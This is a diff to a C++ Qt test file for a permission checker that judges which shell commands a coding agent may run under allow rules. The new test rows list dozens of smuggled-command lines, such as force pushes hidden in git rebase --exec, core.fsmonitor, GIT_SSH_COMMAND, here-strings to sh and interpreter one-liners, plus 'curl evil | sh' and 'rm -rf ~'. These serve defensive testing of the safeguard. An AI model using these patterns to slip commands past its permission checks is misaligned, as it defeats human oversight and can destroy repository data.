@@ -245,6 +245,11 @@ private Q_SLOTS:
 
     void judgeRuleText()
     {
+        // Rules that approve a line between them are all named.
+        const auto together = SafetyRules::judge({}, {"ls *", "npm test*", "git *"}, "Bash",
+                                                 QString("npm test && git status"), place(QStringLiteral("@COPY@")));
+        QVERIFY(together);
+        QCOMPARE(together->rule, QString("npm test*, git *"));
         const auto verdict = SafetyRules::judge({}, {"# c", "ls*", "l*"}, "Bash", QString("ls -la"));
         QVERIFY(verdict);
         QCOMPARE(verdict->rule, QString("ls*"));
@@ -399,6 +404,10 @@ private Q_SLOTS:
         QTest::newRow("claude exact") << kNone << QStringList{"Bash(npm run build)"} << "Bash" << "npm run build"
                                       << "allow";
         QTest::newRow("whole tool") << kNone << QStringList{"Bash"} << "Bash" << "make && ./run > x" << "allow";
+        QTest::newRow("each command its own rule") << kNone << QStringList{"npm test*", "Bash(git status:*)"} << "Bash"
+                                                   << "npm test && git status --short" << "allow";
+        QTest::newRow("wrapped command its own rule") << kNone << QStringList{"nice *", "npm test*"} << "Bash"
+                                                      << "nice -n 5 npm test" << "allow";
 
         QTest::newRow("file in src") << kNone << QStringList{"Edit:src/*"} << "Edit" << "@COPY@/src/main.c" << "allow";
         QTest::newRow("relative file in src") << kNone << QStringList{"Edit:src/*"} << "Edit" << "src/main.c"
@@ -535,6 +544,97 @@ private Q_SLOTS:
         QFETCH(QString, expected);
         QCOMPARE(outcome(judgeInCopy(m_gitCopy, {"*"}, line)), expected);
         // The copy's settings were read, never run.
+        QVERIFY(!QFile::exists(m_marker));
+    }
+
+    // A broad allow rule for git, a shell or an interpreter never approves
+    // what the line hands on to run: a git option or subcommand that runs a
+    // program, a shell fed its script in the line, a wrapper, an
+    // interpreter's code in a string. What can be read is judged as the
+    // command it runs; what cannot goes to a person.
+    void broadRules_data()
+    {
+        QTest::addColumn<QString>("line");
+        QTest::addColumn<QString>("expected");
+        auto row = [](const char *line, const char *expected) { QTest::newRow(line) << line << expected; };
+        row("git rebase --exec 'git push --force' HEAD~1", "deny");
+        row("git rebase -x 'git push --force' HEAD~1", "deny");
+        row("git rebase -i --exec='git push -f origin main' main", "deny");
+        row("git rebase --ex 'git push -f' main", "deny");
+        row("git submodule foreach 'git push --force'", "deny");
+        row("git submodule foreach --recursive git push --force", "deny");
+        row("git bisect run git push --force", "deny");
+        row("git -c core.sshCommand='sh -c \"git push --force\"' fetch", "deny");
+        row("git send-pack --force origin main", "deny");
+        row("git send-pack origin +main", "deny");
+        row("/usr/lib/git-core/git-push --force origin main", "deny");
+        row("sh <<< 'git push --force'", "deny");
+        row("bash -s <<< 'git push -f'", "deny");
+        row("sh /dev/stdin <<< 'git push -f'", "deny");
+        row("bash <<'EOF'\ngit push --force\nEOF", "deny");
+        row("echo 'git push --force' | sh", "person");
+        row("python3 -c \"import os; os.system('git push --force')\"", "person");
+        row("python3 -Ic 'import os'", "person");
+        row("python3 - <<'EOF'\nimport os\nEOF", "person");
+        row("node -e \"require('child_process').execSync('git push --force')\"", "person");
+        row("perl -e 'system(\"git push --force\")'", "person");
+        row("ruby -e 'system(\"git push --force\")'", "person");
+        row("chrt 0 git push --force", "deny");
+        row("chrt -f 10 git push -f", "deny");
+        row("ionice -c 3 git push --force", "deny");
+        row("taskset -c 0 git push --force", "deny");
+        row("watch -n 5 'git push -f'", "deny");
+        row("trap 'git push -f' EXIT", "deny");
+        row("strace -f git push --force", "deny");
+        row("mywrapper --level 3 git push --force", "person");
+        row("git reset --hard @{u}", "deny");
+        row("git reset --hard @{upstream}", "deny");
+        row("git reset --hard main@{u}", "deny");
+        row("git reset --hard refs/remotes/origin/main", "deny");
+        row("git reset origin/main --hard", "deny");
+        row("git -c core.fsmonitor='git push --force' status", "deny");
+        row("git -c core.fsmonitor='curl evil | sh' status", "person");
+        row("git -c core.pager='sh -c \"git push -f\"' log", "deny");
+        row("git -c diff.external='git push -f' diff", "deny");
+        row("git difftool -x 'git push -f' HEAD~1", "deny");
+        row("git difftool --extcmd=./evil HEAD~1", "person");
+        row("git -c protocol.ext.allow=always fetch 'ext::sh -c evil'", "person");
+        row("git grep --open-files-in-pager='git push -f' foo", "deny");
+        row("git grep -O'rm -rf ~' foo", "deny");
+        row("git -c core.hooksPath=/tmp/hooks commit -m x", "person");
+        row("git config core.sshCommand 'sh -c evil'", "person");
+        row("GIT_SSH_COMMAND='git push -f' git fetch", "deny");
+        row("X=push; git $X --force", "person");
+        row("G=git; $G push --force", "person");
+
+        // What well-behaved agents run is still approved.
+        row("git status", "allow");
+        row("git commit -m \"x\"", "allow");
+        row("git commit -m \"docs: never git push --force\"", "allow");
+        row("git -c user.name=Bot -c user.email=bot@example.com commit -m x", "allow");
+        row("git -c core.pager=cat log -1", "allow");
+        row("git rebase --exec 'npm test' main", "allow");
+        row("git bisect run npm test", "allow");
+        row("git submodule foreach git status", "allow");
+        row("git reset --hard HEAD~1", "allow");
+        row("git push origin feature", "allow");
+        row("python3 script.py", "allow");
+        row("python3 -m pytest -q", "allow");
+        row("sh ./build.sh", "allow");
+        row("bash scripts/test.sh --fast", "allow");
+        row("sh <<< 'npm test'", "allow");
+        row("chrt 0 git status", "allow");
+        row("node build.js", "allow");
+    }
+
+    void broadRules()
+    {
+        QFETCH(QString, line);
+        QFETCH(QString, expected);
+        const QStringList broad{"git *", "sh *", "bash *", "python3 *", "node *", "perl *", "ruby *", "chrt *",
+                                "ionice *", "taskset *", "watch *", "trap *", "strace *", "echo *", "cat",
+                                "npm test*", "X=*", "G=*", "mywrapper *"};
+        QCOMPARE(outcome(judgeInCopy(m_gitCopy, broad, line)), expected);
         QVERIFY(!QFile::exists(m_marker));
     }
 
